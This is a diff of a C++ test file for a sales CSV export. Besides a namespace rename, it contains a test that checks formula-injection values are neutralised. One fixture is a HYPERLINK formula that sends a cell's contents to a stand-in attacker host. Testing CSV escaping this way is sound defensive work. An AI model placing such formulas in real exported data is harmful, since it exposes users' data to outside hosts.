@@ -9,7 +9,7 @@
 #include "reports/sales_csv.hpp"
 #include "tests/support/stock_shop.hpp"
 
-namespace mervane::handlers::sales_reports {
+namespace mervane::handlers::sales_reports_api {
 namespace {
 
 using test::parse;
@@ -210,10 +210,10 @@ TEST(SalesCsv, FileByteForByte) {
     EXPECT_TRUE(r.header("content-disposition")->starts_with("attachment; filename=\"sales_by_employee_"));
     // Limited to own sales: only An's order.
     auto own = s.as("an", "GET", "/api/reports/sales-by-employee.csv");
-    EXPECT_EQ(own.body, mervane::reports::sales_csv_head() +
+    EXPECT_EQ(own.body, reports::sales_csv_head() +
                             "DH1,05/03/2025,ca,\"Công ty A, B\",An,1234,0,101234,10000,111500,1500,0,paid\n");
     auto empty = s.owner("GET", "/api/reports/sales-by-employee.csv?from_date=1&to_date=0");
-    EXPECT_EQ(empty.body, mervane::reports::sales_csv_head());
+    EXPECT_EQ(empty.body, reports::sales_csv_head());
 }
 
 // A spreadsheet runs a cell that starts like a formula and ends a row at a
@@ -235,23 +235,23 @@ TEST(SalesCsv, HostileNamesStayTextInTheirCell) {
                   "UPDATE sale_orders SET employee_id = 'an', order_no = '+DY' WHERE id = 'DY'");
     auto r = s.owner("GET", "/api/reports/sales-by-employee.csv");
     ASSERT_EQ(r.status, 200);
-    EXPECT_EQ(r.body, mervane::reports::sales_csv_head() +
+    EXPECT_EQ(r.body, reports::sales_csv_head() +
                           "DX,05/03/2025,'-KH1,\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&B2,\"\"Xem\"\")\",An,"
                           "0,0,-125000,0,0,0,-125000,paid\n"
                           "'+DY,05/03/2025,'@KH2,\"Ba\rDH9,01/01/2025,x\",An,0,0,0,0,0,0,0,paid\n");
 }
 
 TEST(SalesCsv, Texts) {
-    EXPECT_EQ(mervane::reports::sales_csv_file_name(1'741'184'701), "sales_by_employee_20250305_142501.csv");
+    EXPECT_EQ(reports::sales_csv_file_name(1'741'184'701), "sales_by_employee_20250305_142501.csv");
     struct Case {
         double x;
         const char* text;
     };
     const Case cases[] = {{1234.5, "1234"}, {1235.5, "1236"}, {1500000, "1500000"}, {-200.4, "-200"},
                           {1e20, "100000000000000000000"}, {2.5, "2"}};
-    for (const auto& c : cases) EXPECT_EQ(mervane::reports::sales_csv_amount(c.x), c.text) << c.x;
-    EXPECT_EQ(mervane::reports::sales_csv_date(1'741'217'400), "05/03/2025");
+    for (const auto& c : cases) EXPECT_EQ(reports::sales_csv_amount(c.x), c.text) << c.x;
+    EXPECT_EQ(reports::sales_csv_date(1'741'217'400), "05/03/2025");
 }
 
 }  // namespace
-}  // namespace mervane::handlers::sales_reports
+}  // namespace mervane::handlers::sales_reports_api
